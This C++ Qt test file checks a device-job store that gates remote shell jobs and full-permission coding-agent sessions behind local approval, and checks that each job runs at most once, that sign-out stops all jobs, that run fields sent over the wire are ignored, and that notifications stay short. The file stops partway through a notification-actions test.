// What the device-job store promises whatever the order of events: an id of one kind never decides
// a job of the other, a job runs here at most once (across Close, Deny, sign-ins and relaunches,
// with a start the client did not outlive reported as such), nothing runs while signing out, what
// the wire says about a run is not believed, a burst of waiting jobs costs one policy read and one
// notification, and the notifications stay short.

#include "devicejobs/approvaltext.h"
#include "devicejobs/devicejobstore.h"
#include "platform/notificationsfake.h"
#include "platform/preferences.h"
#include "platform/timescale.h"
#include "session/directory.h"
#include "support/answergate.h"
#include "support/fakenotificationdaemon.h"

#include "enginefakes.h"
#include "jobfixture.h"

#include <QDBusConnection>
#include <QJsonArray>
#include <QSignalSpy>
#include <QTextBoundaryFinder>
#include <QtTest>

#include <atomic>
#include <condition_variable>
#include <mutex>

using namespace jobfixture;
using namespace enginefakes;
using SReply = standin::Reply;

namespace {

const QString skipFlag = QStringLiteral("--dangerously-skip-permissions");

QJsonObject fullSession(const QString &id)
{
    const QJsonObject payload{{"engine", "claude"},   {"prompt", "fix"},
                              {"mode", "session"},    {"cwd", "~"},
                              {"permission", "full"}, {"session_id", "0f8fad5b-d9cb-469f-a165-70867728950e"}};
    return QJsonObject{{"id", id},       {"kind", "chat"},    {"status", "pending"}, {"command", ""},
                       {"bot_id", "b1"}, {"thread_id", "t1"}, {"user_id", "u1"},     {"payload", payload}};
}

// A shell job that adds a line to HOME/ran-<id> each time it runs.
QJsonObject countingJob(const QString &id, const QString &status = QStringLiteral("pending"))
{
    return shellJob(id, QStringLiteral("echo x >> \"$HOME/ran-%1\"").arg(id), status);
}

int graphemes(const QString &text)
{
    QTextBoundaryFinder finder(QTextBoundaryFinder::Grapheme, text);
    int count = 0;
    while (finder.toNextBoundary() != -1)
        ++count;
    return count;
}

} // namespace

class TestJobIntake : public QObject {
    Q_OBJECT
    Stores s;
    FakeNotifications *notes = nullptr;

    void receive(const QJsonObject &job) { s.store->receive(jobEvent(job)); }
    static void settle() { QTest::qWait(150); }

    // How often the counting job of `id` ran.
    int runs(const QString &id) const
    {
        QFile f(s.env.home() + QStringLiteral("/ran-") + id);
        return f.open(QIODevice::ReadOnly) ? int(f.readAll().count('\n')) : 0;
    }

    // Requests already sent reach the stand-in before the answer to a later one: a request of no
    // consequence is the marker that whatever was going to be asked has been.
    void marker()
    {
        const int markers = s.count("GET", "/api/marker");
        (void)QCoro::waitFor(s.session->request<OK>(QStringLiteral("/api/marker")));
        QTRY_COMPARE(s.count("GET", "/api/marker"), markers + 1);
        settle();
    }

    void useNotifications()
    {
        notes = new FakeNotifications(s.store);
        s.store->setNotifications(notes);
    }

    // A new store over the same ledger, as the next launch makes it.
    void relaunch()
    {
        delete s.store;
        s.store = new DeviceJobStore(s.session);
        useNotifications();
    }

private slots:
    void initTestCase()
    {
        QVERIFY(s.setUp());
        for (const char *tool : {"claude", "codex", "grok"})
            if (QFileInfo::exists(QStringLiteral("/usr/local/bin/") + QLatin1String(tool))
                || QFileInfo::exists(QStringLiteral("/opt/homebrew/bin/") + QLatin1String(tool)))
                QSKIP("a machine-wide coding-agent tool is installed");
    }

    void init()
    {
        timescale::setFactor(0.01);
        s.init();
        const QString tmp = s.env.root.filePath(QStringLiteral("tmp"));
        QDir().mkpath(tmp);
        qputenv("TMPDIR", tmp.toUtf8());
        for (const char *key : {"notify.approvals", "notify.sound", "notify.quiet", "notify.mutedBots"})
            Preferences::instance()->remove(QLatin1String(key));
        useNotifications();
        QVERIFY(install(s.env, QStringLiteral("claude"), "echo '{\"result\":\"done\",\"is_error\":false}'\n"));
    }

    void cleanup()
    {
        notes = nullptr;
        s.cleanup();
        qunsetenv("TMPDIR");
    }

    // ---- Kinds ------------------------------------------------------------------------------------

    // A full-permission session waits for this computer's own yes. A shell job with its id, however
    // it comes and however it is answered, neither decides the session nor runs itself; nor does a
    // session run that reuses the id of a listed shell job.
    void kindsNeverMix_data()
    {
        QTest::addColumn<QString>("how");
        QTest::newRow("shell arrives approved") << "approved";
        QTest::newRow("shell pending under always") << "always";
        QTest::newRow("the user approves the shell job's notification") << "notification";
        QTest::newRow("the user approves the shell job's card") << "card";
        QTest::newRow("shell first, then the session") << "shell first";
    }

    void kindsNeverMix()
    {
        QFETCH(QString, how);
        const QString x = QStringLiteral("x");
        if (how == u"shell first") {
            receive(countingJob(x));
            QTRY_COMPARE(s.count("GET", "/api/sessions"), 1);
            receive(fullSession(x));
            marker();
            QVERIFY(s.store->engineJobs()->waiting().isEmpty());
            s.store->approve(JobKind::shell, x);
            QTRY_COMPARE(s.count("POST", "/api/device-jobs/x/result"), 1);
            QCOMPARE(runs(x), 1);
            s.store->approve(JobKind::engine, x);
            marker();
            QCOMPARE(s.count("POST", "/api/device-jobs/x/approve"), 0);
            QCOMPARE(recorded(s.env, QStringLiteral("claude"), QStringLiteral("argv")), QByteArray());
            return;
        }

        receive(fullSession(x));
        QTRY_COMPARE(s.store->engineJobs()->waiting().size(), 1);
        QTRY_VERIFY(notes->shown(QStringLiteral("macrun-chat/x")));
        if (how == u"always")
            s.policy(QStringLiteral("always"));
        receive(countingJob(x, how == u"approved" ? QStringLiteral("approved") : QStringLiteral("pending")));
        marker();
        if (how == u"notification")
            notes->answer(QStringLiteral("macrun-x"), QStringLiteral("approve"));
        if (how == u"card")
            s.store->approve(JobKind::shell, x);
        marker();

        QVERIFY(s.store->jobs().isEmpty());
        QCOMPARE(s.count("POST", "/api/device-jobs/x/approve"), 0);
        QCOMPARE(s.count("POST", "/api/device-jobs/x/result"), 0);
        QCOMPARE(runs(x), 0);
        QCOMPARE(recorded(s.env, QStringLiteral("claude"), QStringLiteral("argv")), QByteArray());
        QCOMPARE(s.store->engineJobs()->waiting().size(), 1);
        // The session's own card still decides it.
        s.store->approve(JobKind::engine, x);
        QTRY_COMPARE(s.count("POST", "/api/device-jobs/x/result"), 1);
        QVERIFY(recordedArgs(s.env, QStringLiteral("claude")).contains(skipFlag));
        QCOMPARE(runs(x), 0);
    }

    // An event of one kind never approves or removes a job of the other kind with the same id: a
    // coding-agent job's event leaves the listed shell job as it was, and a shell job's event
    // leaves the waiting coding-agent job; each is still decided by its own kind.
    void eventsLeaveTheOtherKind_data()
    {
        QTest::addColumn<QString>("listed");
        QTest::addColumn<QString>("status"); // of the other kind's event
        for (const char *status : {"approved", "cancelled", "done"}) {
            QTest::addRow("shell job waits, coding-agent event %s", status) << "shell" << status;
            QTest::addRow("coding-agent job waits, shell event %s", status) << "engine" << status;
        }
    }

    void eventsLeaveTheOtherKind()
    {
        QFETCH(QString, listed);
        QFETCH(QString, status);
        const QString x = QStringLiteral("x");
        if (listed == u"shell") {
            receive(countingJob(x));
            QTRY_COMPARE(s.count("GET", "/api/sessions"), 1);
            QTRY_VERIFY(notes->shown(QStringLiteral("macrun-x")));
            QJsonObject event = fullSession(x);
            event.insert("status", status);
            receive(event);
            marker();
            QCOMPARE(s.store->waitingJobs().size(), 1);
            QCOMPARE(s.job(x)->status, QStringLiteral("pending"));
            QVERIFY(notes->shown(QStringLiteral("macrun-x")));
            QCOMPARE(runs(x), 0);
            QCOMPARE(s.count("POST", "/api/device-jobs/x/result"), 0);
            s.store->approve(JobKind::shell, x);
            QTRY_COMPARE(s.count("POST", "/api/device-jobs/x/result"), 1);
            QCOMPARE(runs(x), 1);
        } else {
            receive(fullSession(x));
            QTRY_COMPARE(s.store->engineJobs()->waiting().size(), 1);
            receive(countingJob(x, status));
            marker();
            QCOMPARE(s.store->engineJobs()->waiting().size(), 1);
            QVERIFY(s.store->jobs().isEmpty());
            QVERIFY(notes->shown(QStringLiteral("macrun-chat/x")));
            QCOMPARE(runs(x), 0);
            QCOMPARE(s.count("POST", "/api/device-jobs/x/approve"), 0);
            // A full-permission session is approved from its card only.
            s.store->approve(JobKind::engine, x);
            QTRY_COMPARE(s.count("POST", "/api/device-jobs/x/result"), 1);
        }
        QCOMPARE(s.count("POST", "/api/device-jobs/x/deny"), 0);
    }

    // "approved" from the service is the user's yes given elsewhere for a shell job under "ask"; a
    // full-permission session waits for this computer's own yes under every policy and status.
    void consentGivenElsewhere_data()
    {
        QTest::addColumn<QString>("policy");
        QTest::addColumn<QJsonObject>("job");
        QTest::addColumn<bool>("runs");
        QTest::newRow("shell pending, ask") << "ask" << countingJob("j") << false;
        QTest::newRow("shell approved, ask") << "ask" << countingJob("j", "approved") << true;
        QTest::newRow("shell approved, never") << "never" << countingJob("j", "approved") << false;
        QTest::newRow("full session, always") << "always" << fullSession("j") << false;
        QJsonObject approved = fullSession("j");
        approved.insert("status", "approved");
        QTest::newRow("full session approved, ask") << "ask" << approved << false;
        QTest::newRow("full session approved, always") << "always" << approved << false;
    }

    void consentGivenElsewhere()
    {
        QFETCH(QString, policy);
        QFETCH(QJsonObject, job);
        QFETCH(bool, runs);
        s.policy(policy);
        receive(job);
        if (job.value("kind").toString() == u"chat") {
            // Waiting first, then the service's "approved".
            QJsonObject pending = job;
            pending.insert("status", "pending");
            receive(pending);
            QTRY_VERIFY(s.count("GET", "/api/sessions") >= 1);
            receive(job);
        }
        if (runs)
            QTRY_COMPARE(s.count("POST", "/api/device-jobs/j/result"), 1);
        marker();
        QCOMPARE(this->runs(QStringLiteral("j")), runs ? 1 : 0);
        QCOMPARE(s.count("POST", "/api/device-jobs/j/approve"), 0);
        QVERIFY(!recordedArgs(s.env, QStringLiteral("claude")).contains(skipFlag));
    }

    // ---- Once only --------------------------------------------------------------------------------

    // A shell job settled here (closed after its run, declined, ended before a sign-out or while
    // its result could not be posted) is not taken again, however the service delivers it again.
    void redeliveryNeverRunsAgain_data()
    {
        QTest::addColumn<QString>("settle");
        QTest::addColumn<QString>("redelivery");
        for (const char *way : {"event", "list"}) {
            QTest::addRow("closed after its run, by %s", way) << "close" << way;
            QTest::addRow("declined, by %s", way) << "deny" << way;
            QTest::addRow("result post failed, by %s", way) << "failed post" << way;
            QTest::addRow("ran, then a new sign-in, by %s", way) << "sign in again" << way;
        }
    }

    void redeliveryNeverRunsAgain()
    {
        QFETCH(QString, settle);
        QFETCH(QString, redelivery);
        const QString j = QStringLiteral("j");
        if (settle == u"deny") {
            receive(countingJob(j));
            QTRY_COMPARE(s.count("GET", "/api/sessions"), 1);
            s.store->deny(JobKind::shell, j);
            QTRY_COMPARE(s.count("POST", "/api/device-jobs/j/deny"), 1);
        } else {
            if (settle == u"failed post")
                s.server.on("POST", "/api/device-jobs/j/result", SReply::error(500, "down"));
            s.policy(QStringLiteral("always"));
            receive(countingJob(j));
            QTRY_VERIFY(s.job(j) && s.job(j)->status == u"done");
            QTRY_COMPARE(s.count("POST", "/api/device-jobs/j/result"), 1);
            if (settle == u"close" || settle == u"failed post")
                s.store->dismiss(j);
            if (settle == u"sign in again") {
                s.session->account()->resetLocal();
                QCoro::waitFor(s.session->account()->boot());
                QCOMPARE(s.session->phase(), Session::Phase::ready);
            }
        }
        QVERIFY(!s.job(j));

        s.policy(QStringLiteral("always"));
        if (redelivery == u"event") {
            receive(countingJob(j));
            receive(countingJob(j, QStringLiteral("approved")));
        } else {
            s.server.on("GET", "/api/device-jobs",
                        SReply::json(QJsonDocument(QJsonArray{countingJob(j)}).toJson().toStdString()));
            QCoro::waitFor(s.store->refresh());
        }
        marker();
        QVERIFY(!s.job(j));
        QCOMPARE(runs(j), settle == u"deny" ? 0 : 1);
        QCOMPARE(s.count("POST", "/api/device-jobs/j/result"), settle == u"deny" ? 0 : 1);
    }

    // The ledger names a job before its command starts; a relaunch that is given the job again does
    // not run it but reports it as ended by the client's exit, once.
    void relaunchReportsTheLostRun()
    {
        s.policy(QStringLiteral("always"));
        const QString ledger = JobLedger::defaultPath();
        receive(shellJob("j", QStringLiteral("grep -c ' s$' '%1'; echo ready; sleep 1000.61").arg(ledger)));
        QTRY_VERIFY(s.job("j") && s.job("j")->output && s.job("j")->output->contains(u"ready"));
        QCOMPARE(*s.job("j")->output, QStringLiteral("1\nready\n"));
        const QFile::Permissions mode = QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner | QFile::ReadGroup
                                        | QFile::WriteGroup | QFile::ExeGroup | QFile::ReadOther | QFile::WriteOther
                                        | QFile::ExeOther;
        QCOMPARE(QFileInfo(ledger).permissions() & mode, QFile::ReadOwner | QFile::WriteOwner);
        QCOMPARE(QFileInfo(QFileInfo(ledger).absolutePath()).permissions() & mode,
                 QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);

        // The client goes, its child with it, nothing posted.
        relaunch();
        QTRY_VERIFY(processesWith("1000.61").isEmpty());
        QCOMPARE(s.count("POST", "/api/device-jobs/j/result"), 0);

        s.server.on("GET", "/api/device-jobs",
                    SReply::json(QJsonDocument(QJsonArray{shellJob("j", "sleep 1000.61")}).toJson().toStdString()));
        QCoro::waitFor(s.store->refresh());
        receive(shellJob("j", "sleep 1000.61", "approved"));
        QTRY_COMPARE(s.count("POST", "/api/device-jobs/j/result"), 1);
        QCOMPARE(s.result("j"),
                 (QJsonObject{{"stdout", ""}, {"stderr", "Vantrel quit while this command ran"}, {"exit_code", 1}}));
        QVERIFY(s.store->jobs().isEmpty());
        QVERIFY(notes->posts().isEmpty());
        marker();
        QVERIFY(processesWith("1000.61").isEmpty());
        QCOMPARE(s.count("POST", "/api/device-jobs/j/result"), 1);

        // Settled for good: a further launch neither runs nor reports it.
        relaunch();
        receive(shellJob("j", "sleep 1000.61"));
        marker();
        QCOMPARE(s.count("POST", "/api/device-jobs/j/result"), 1);
        QVERIFY(s.store->jobs().isEmpty());
    }

    // A coding-agent job accepted by a launch that did not see its end is reported, not run, by the
    // next; one that ended is not taken again at all.
    void relaunchReportsTheLostEngineRun()
    {
        s.policy(QStringLiteral("always"));
        QVERIFY(install(s.env, QStringLiteral("claude"), "sleep 1000.65\n"));
        const QJsonObject payload{{"engine", "claude"}, {"prompt", "hi"}, {"model", ""}, {"system", ""}};
        QJsonObject job{{"id", "e"},      {"kind", "chat"},  {"status", "pending"}, {"command", ""},
                        {"bot_id", "b1"}, {"user_id", "u1"}, {"payload", payload}};
        receive(job);
        QTRY_VERIFY(!processesWith("1000.65").isEmpty());
        relaunch();
        QTRY_VERIFY(processesWith("1000.65").isEmpty());
        QCOMPARE(s.count("POST", "/api/device-jobs/e/result"), 0);

        receive(job);
        QTRY_COMPARE(s.count("POST", "/api/device-jobs/e/result"), 1);
        QCOMPARE(s.result("e"),
                 (QJsonObject{{"stdout", ""}, {"stderr", "Vantrel quit while this command ran"}, {"exit_code", 1}}));
        relaunch();
        receive(job);
        job.insert("id", "e2");
        QVERIFY(install(s.env, QStringLiteral("claude"), "echo '{\"result\":\"done\",\"is_error\":false}'\n"));
        receive(job);
        QTRY_COMPARE(s.count("POST", "/api/device-jobs/e2/result"), 1);
        relaunch();
        receive(job);
        marker();
        QCOMPARE(s.count("POST", "/api/device-jobs/e/approve"), 1);
        QCOMPARE(s.count("POST", "/api/device-jobs/e/result"), 1);
        QCOMPARE(s.count("POST", "/api/device-jobs/e2/approve"), 1);
        QCOMPARE(s.count("POST", "/api/device-jobs/e2/result"), 1);
    }

    // Quitting ends every child at once and posts nothing; the next launch reports the job.
    void quitEndsChildren()
    {
        s.policy(QStringLiteral("always"));
        receive(shellJob("j", "echo ready; sleep 1000.62"));
        QTRY_VERIFY(s.job("j") && s.job("j")->output == u"ready\n");
        s.store->endAll();
        QTRY_VERIFY(processesWith("1000.62").isEmpty());
        relaunch();
        receive(shellJob("j", "echo ready; sleep 1000.62"));
        QTRY_COMPARE(s.result("j").value("stderr").toString(), QStringLiteral("Vantrel quit while this command ran"));
    }

    // A job the ledger does not know in a damaged or foreign file is simply new.
    void damagedLedger()
    {
        QVERIFY(writeScript(JobLedger::defaultPath(), "garbage\n0123 s\n\xff\xfe\n"));
        relaunch();
        s.policy(QStringLiteral("always"));
        receive(countingJob("j"));
        QTRY_COMPARE(s.count("POST", "/api/device-jobs/j/result"), 1);
        QCOMPARE(runs("j"), 1);
    }

    // The ledger keeps the newest settled entries only.
    void ledgerIsBounded()
    {
        const QString path = s.env.root.filePath(QStringLiteral("ledger"));
        {
            JobLedger ledger(path);
            for (int i = 0; i < JobLedger::capacity + 10; ++i)
                ledger.markSettled(JobLedger::keyOf(QStringLiteral("u1"), JobKey{JobKind::shell, QString::number(i)}));
            QCOMPARE(recordStart(ledger,
                                 JobLedger::keyOf(QStringLiteral("u1"), JobKey{JobKind::shell, QStringLiteral("s")})),
                     JobLedger::Start::recorded);
        }
        JobLedger ledger(path);
        QVERIFY(!ledger.state(JobLedger::keyOf(QStringLiteral("u1"), JobKey{JobKind::shell, QStringLiteral("9")})));
        QCOMPARE(ledger.state(JobLedger::keyOf(QStringLiteral("u1"), JobKey{JobKind::shell, QStringLiteral("10")})),
                 std::optional(JobLedger::State::settled));
        QCOMPARE(ledger.state(JobLedger::keyOf(QStringLiteral("u1"), JobKey{JobKind::shell, QStringLiteral("s")})),
                 std::optional(JobLedger::State::started));
        QVERIFY(!ledger.state(JobLedger::keyOf(QStringLiteral("u2"), JobKey{JobKind::shell, QStringLiteral("s")})));
        QVERIFY(!ledger.state(JobLedger::keyOf(QStringLiteral("u1"), JobKey{JobKind::engine, QStringLiteral("s")})));
        QVERIFY(QFileInfo(path).size() <= 40 * JobLedger::capacity);
    }

    // ---- Sign-out ---------------------------------------------------------------------------------

    // From "Sign Out" on, nothing is taken or run: a job that runs ends before the service is told,
    // and one that arrives while the sign-out's requests are held never runs, by event, by the list
    // or by the user's answer.
    void signOutStopsIntakeFirst()
    {
        s.policy(QStringLiteral("always"));
        receive(shellJob("r", "echo \"group $$\"; echo ready; sleep 1000.63"));
        QTRY_VERIFY(s.job("r") && s.job("r")->output && s.job("r")->output->contains(u"ready"));
        const qint64 group = groupFrom(*s.job("r")->output);
        s.policy(QStringLiteral("ask"));
        receive(countingJob("w"));
        QTRY_COMPARE(s.count("GET", "/api/sessions"), 2);
        settle();
        s.policy(QStringLiteral("always"));

        std::mutex lock;
        std::condition_variable wake;
        bool release = false;
        std::atomic<int> held = 0;
        s.server.on("POST", "/auth/logout", [&](const standin::Request &) {
            ++held;
            std::unique_lock<std::mutex> hold(lock);
            wake.wait_for(hold, std::chrono::seconds(20), [&] { return release; });
            return SReply::json("{}");
        });
        bool signedOut = false;
        QCoro::connect(s.session->account()->signOut(), &s.context, [&] { signedOut = true; });
        QTRY_COMPARE(held.load(), 1);
        QCOMPARE(s.session->phase(), Session::Phase::ready);
        QVERIFY(s.store->jobs().isEmpty());
        QTRY_VERIFY(processesInGroup(group).isEmpty());

        receive(countingJob("new"));
        receive(countingJob("new2", QStringLiteral("approved")));
        s.store->approve(JobKind::shell, QStringLiteral("w"));
        s.server.on("GET", "/api/device-jobs",
                    SReply::json(QJsonDocument(QJsonArray{countingJob("listed")}).toJson().toStdString()));
        QCoro::waitFor(s.store->refresh());
        QVERIFY(s.store->jobs().isEmpty());
        {
            std::lock_guard<std::mutex> guard(lock);
            release = true;
        }
        wake.notify_all();
        QTRY_VERIFY(signedOut);
        settle();
        for (const char *id : {"new", "new2", "w", "listed"})
            QCOMPARE(runs(QLatin1String(id)), 0);
        QCOMPARE(s.count("GET", "/api/device-jobs"), 0);
        QCOMPARE(s.count("POST", "/api/device-jobs/r/result"), 0);

        // A new sign-in takes jobs again.
        s.server.on("GET", "/api/device-jobs", SReply::json("[]"));
        QCoro::waitFor(s.session->account()->boot());
        receive(countingJob("next"));
        QTRY_COMPARE(runs(QStringLiteral("next")), 1);
    }

    // The approvals on screen go at the daemon when the signed-in phase ends: at once when the
    // user signs out, before the service has answered, and on a 401; jobs whose policy answer
    // comes meanwhile are never announced.
    void phaseEndClosesApprovals_data()
    {
        QTest::addColumn<bool>("chosen");
        QTest::newRow("sign-out") << true;
        QTest::newRow("401") << false;
    }

    void phaseEndClosesApprovals()
    {
        QFETCH(bool, chosen);
        if (!QDBusConnection::sessionBus().isConnected())
            QSKIP("no session bus");
        FakeNotificationDaemon daemon(QStringLiteral("jobintake-daemon-%1").arg(chosen));
        if (!daemon.isRunning())
            QSKIP("a notification daemon already runs on this bus");
        FreedesktopNotifications bus(QDBusConnection::sessionBus());
        s.store->setNotifications(&bus);
        receive(shellJob("j", "ls -la"));
        QTRY_VERIFY(bus.daemonId(QStringLiteral("macrun-j")) != 0);
        const uint shown = bus.daemonId(QStringLiteral("macrun-j"));

        const auto policy = testsupport::closedGate();
        s.server.on("GET", "/api/sessions",
                    testsupport::heldBy(policy, SReply::json(R"({"current":{"id":"s1","mac_run":"ask"}})")));
        receive(shellJob("late", "echo late"));
        QJsonObject engine = fullSession("c");
        QJsonObject payload{{"engine", "codex"}, {"prompt", "late prompt"}, {"model", ""}, {"system", ""}};
        engine.insert("payload", payload);
        receive(engine);
        QTRY_VERIFY(policy->reached());
        const auto logout = testsupport::closedGate();
        bool signedOut = false;
        if (chosen) {
            s.server.on("POST", "/auth/logout", testsupport::heldBy(logout, SReply::json("{}")));
            QCoro::connect(s.session->account()->signOut(), &s.context, [&] { signedOut = true; });
            QTRY_VERIFY(logout->reached());
        } else {
            s.server.on("GET", "/api/expired", SReply::error(401, "unauthorized"));
            (void)QCoro::waitFor(s.session->request<OK>(QStringLiteral("/api/expired")));
            QCOMPARE(s.session->phase(), Session::Phase::signedOut);
        }
        QTRY_VERIFY(daemon.closed.contains(shown));
        policy->open();
        QTRY_VERIFY(policy->answered());
        logout->open();
        QTRY_VERIFY(!chosen || signedOut);
        QTRY_COMPARE(s.session->api()->inFlight(), 0);

        // What the answer queued runs; then a post of ours marks the end of what went out.
        QCoreApplication::processEvents();
        NotificationRequest marker;
        marker.identifier = QStringLiteral("marker");
        marker.title = QStringLiteral("marker-%1").arg(chosen);
        bus.post(marker);
        const QString self = QDBusConnection::sessionBus().baseService();
        QTRY_VERIFY(std::any_of(daemon.calls.cbegin(), daemon.calls.cend(), [&](const FakeNotificationDaemon::Call &c) {
            return c.sender == self && c.summary == marker.title;
        }));
        for (const FakeNotificationDaemon::Call &call : std::as_const(daemon.calls))
            QVERIFY2(call.sender != self || !call.body.contains(u"late"), qPrintable(call.body));
        QCOMPARE(bus.openIdentifiers(), QStringList{"marker"});
    }

    // ---- What the wire may not say ----------------------------------------------------------------

    // A job that arrives "started", "ended" or "folded" is a job that waits: only this computer
    // says what its run did.
    void localRunFieldsComeFromHere_data()
    {
        QTest::addColumn<QString>("policy");
        QTest::newRow("ask") << "ask";
        QTest::newRow("always") << "always";
    }

    void localRunFieldsComeFromHere()
    {
        QFETCH(QString, policy);
        s.policy(policy);
        QJsonObject job = shellJob("j", "echo real");
        job.insert("started", 1000);
        job.insert("seconds", 3);
        job.insert("output", "fake output");
        job.insert("exit_code", 0);
        job.insert("folded", true);
        receive(job);
        QVERIFY(s.job("j"));
        QVERIFY(!s.job("j")->started && !s.job("j")->seconds && !s.job("j")->output && !s.job("j")->exitCode
                && !s.job("j")->folded);
        if (policy == u"ask") {
            QCOMPARE(s.store->waitingJobs().size(), 1);
            QTRY_COMPARE(s.count("GET", "/api/sessions"), 1);
            s.store->approve(JobKind::shell, QStringLiteral("j"));
        }
        QTRY_VERIFY(s.job("j")->status == u"done");
        QCOMPARE(s.job("j")->output, std::optional<QString>(QStringLiteral("real\n")));
        QTRY_COMPARE(s.result("j").value("stdout").toString(), QStringLiteral("real\n"));
    }

    // ---- Queue --------------------------------------------------------------------------------------

    // A job approved while four run waits in the queue: told to the views, not waiting for a
    // decision any more, declinable, never approved twice; it runs when a place frees up.
    void queuedJobsAreKnown()
    {
        for (int i = 1; i <= 5; ++i)
            receive(shellJob(QStringLiteral("j%1").arg(i), "echo ready; sleep 1000.64"));
        QTRY_COMPARE(s.count("GET", "/api/sessions"), 1);
        settle();
        for (int i = 1; i <= 4; ++i)
            s.store->approve(JobKind::shell, QStringLiteral("j%1").arg(i));
        QSignalSpy changes(s.store, &DeviceJobStore::jobsChanged);
        s.store->approve(JobKind::shell, QStringLiteral("j5"));
        QVERIFY(s.store->isQueued(QStringLiteral("j5")));
        QVERIFY(!changes.isEmpty());
        QVERIFY(s.store->waitingJobs().isEmpty());
        s.store->approve(JobKind::shell, QStringLiteral("j5"));
        QCOMPARE(s.store->runningCount(), 4);

        changes.clear();
        s.store->stop(QStringLiteral("j1"));
        QTRY_VERIFY(s.job("j5")->isRunning());
        QVERIFY(!s.store->isQueued(QStringLiteral("j5")));
        QVERIFY(!changes.isEmpty());
        for (const char *id : {"j2", "j3", "j4", "j5"})
            s.store->stop(QString::fromLatin1(id));
        QTRY_COMPARE(s.store->runningCount(), 0);
        QTRY_VERIFY(processesWith("1000.64").isEmpty());
    }

    // ---- Output -------------------------------------------------------------------------------------

    // Past the capture cap the output does not change, so the views are not told it did.
    void nothingToldPastTheCap()
    {
        s.policy(QStringLiteral("always"));
        QList<qsizetype> told; // the output's size at each change while the job runs
        connect(s.store, &DeviceJobStore::jobsChanged, &s.context, [&] {
            const auto job = s.job("j");
            if (job && job->isRunning())
                told << job->output.value_or(QString()).size();
        });
        receive(shellJob(
            "j", "head -c 200000 /dev/zero | tr '\\0' a; i=0; while [ $i -lt 200 ]; do echo more; i=$((i+1)); done"));
        QTRY_VERIFY(s.job("j") && s.job("j")->status == u"done");
        QVERIFY(told.size() >= 2);
        for (qsizetype i = 1; i < told.size(); ++i)
            QVERIFY2(told.at(i) > told.at(i - 1), qPrintable(QStringLiteral("change %1 told nothing new").arg(i)));
    }

    // ---- Notifications ------------------------------------------------------------------------------

    // A burst of jobs under "ask" reads the policy once and shows one notification that counts them.
    void burstIsOneReadAndOneNotification()
    {
        constexpr int burst = 300;
        for (int i = 0; i < burst; ++i)
            receive(shellJob(QStringLiteral("b%1").arg(i), "true"));
        QTRY_VERIFY(notes->shown(QStringLiteral("macrun/waiting")));
        QCOMPARE(notes->shown(QStringLiteral("macrun/waiting"))->title,
                 QStringLiteral("300 commands wait on this computer"));
        marker();
        QCOMPARE(s.count("GET", "/api/sessions"), 1);
        QCOMPARE(notes->posts().size(), 1);
        QCOMPARE(s.store->waitingJobs().size(), burst);

        // Deciding them one by one updates the count; the last one left has its own again.
        for (int i = 0; i < burst - 1; ++i)
            s.store->deny(JobKind::shell, QStringLiteral("b%1").arg(i));
        QCOMPARE(notes->shownIdentifiers(), QStringList{"macrun-b299"});
        QVERIFY(notes->posts().size() <= burst + 1);
    }

    // Notification texts are short whatever the job says: the bot's name, the start of the command
    // and its folder.
    void notificationTexts_data()
    {
        QTest::addColumn<int>("homeLength"); // 0: the fixture's own
        QTest::addColumn<QJsonValue>("botName");
        QTest::addColumn<QString>("command");
        QTest::addColumn<QString>("title");
        // Before the line that names the folder: the command, or as many of `unit` as there is room
        // for (at most 200) and "…".
        QTest::addColumn<QString>("body");
        QTest::addColumn<QString>("unit");
        const QString flag = QStringLiteral("\U0001F1EB\U0001F1F7");
        for (const int homeLength : {0, 120}) {
            const QByteArray home = homeLength ? QByteArrayLiteral(", long home") : QByteArray();
            const auto row = [&](const char *name) -> QTestData & { return QTest::newRow(QByteArray(name) + home); };
            row("named bot") << homeLength << QJsonValue("Forge") << "ls"
                             << "Forge wants to run a command"
                             << "ls"
                             << "";
            row("no name") << homeLength << QJsonValue() << "ls"
                           << "A bot wants to run a command"
                           << "ls"
                           << "";
            row("empty name") << homeLength << QJsonValue("  ") << "ls"
                              << "A bot wants to run a command"
                              << "ls"
                              << "";
            // Neither reversed nor split, nor so long that what it asks falls off the title.
            row("name with an override and a line feed")
                << homeLength << QJsonValue("Forge\u202E\nevil") << "ls"
                << QStringLiteral("Forge⟨U+202E⟩ evil wants to run a command") << "ls"
                << "";
            row("300-character name") << homeLength << QJsonValue(QString(300, u'n')) << "ls"
                                      << QString(devicejobs::botNameLimit - 1, u'n') + u'…'
                                             + QStringLiteral(" wants to run a command")
                                      << "ls"
                                      << "";
            row("a megabyte of command") << homeLength << QJsonValue("Forge") << QString(1024 * 1024, u'x')
                                         << "Forge wants to run a command"
                                         << ""
                                         << "x";
            row("flags") << homeLength << QJsonValue("Forge") << flag.repeated(300) << "Forge wants to run a command"
                         << "" << flag;
            // One user-perceived character longer than any window the cut looks at.
            row("one endless character") << homeLength << QJsonValue("Forge")
                                         << QStringLiteral("e") + QString(20000, QChar(0x301))
                                         << "Forge wants to run a command" << QStringLiteral("\u2026") << "";
        }
    }

    // The folder line stays whole, whatever the length of the home folder: the command gives way.
    void notificationTexts()
    {
        QFETCH(int, homeLength);
        QFETCH(QJsonValue, botName);
        QFETCH(QString, command);
        QFETCH(QString, title);
        QFETCH(QString, body);
        QFETCH(QString, unit);
        QString home = s.env.home();
        if (homeLength > 0) {
            home += u'/' + QString(homeLength - home.size() - 1, u'h');
            QVERIFY(QDir().mkpath(home));
            qputenv("HOME", home.toUtf8());
        }
        QCOMPARE(home.size(), homeLength ? homeLength : home.size());
        const QString folderLine = QStringLiteral("\nin ") + home;
        if (!unit.isEmpty()) {
            const int room = notificationTextLimit - graphemes(folderLine) - 1;
            body = unit.repeated(std::min(200, room)) + u'\u2026';
        }
        QJsonObject job = shellJob("j", command);
        if (!botName.isNull())
            job.insert("bot_name", botName);
        receive(job);
        QTRY_VERIFY(notes->shown("macrun-j"));
        const NotificationRequest shown = *notes->shown("macrun-j");
        qputenv("HOME", s.env.home().toUtf8());
        QCOMPARE(shown.title, title);
        QCOMPARE(shown.body, body + folderLine);
        QVERIFY(graphemes(shown.body) <= notificationTextLimit);
        QVERIFY(shown.persistent);
    }

    // Approve only where the notification shows all that would run, and never for a session with
    // full permissions: there Show brings the job's card forward, its body says what was cut, and
    // an Approve the desktop reports anyway decides nothing.
    void notificationActions_data()
    {
        QTest::addColumn<QJsonObject>("job");
        QTest::addColumn<QString>("identifier");
        QTest::addColumn<QStringList>("actions");
        QTest::addColumn<bool>("cut");
        const QJsonObject oneShot{
            {"id", "c"},
            {"kind", "chat"},
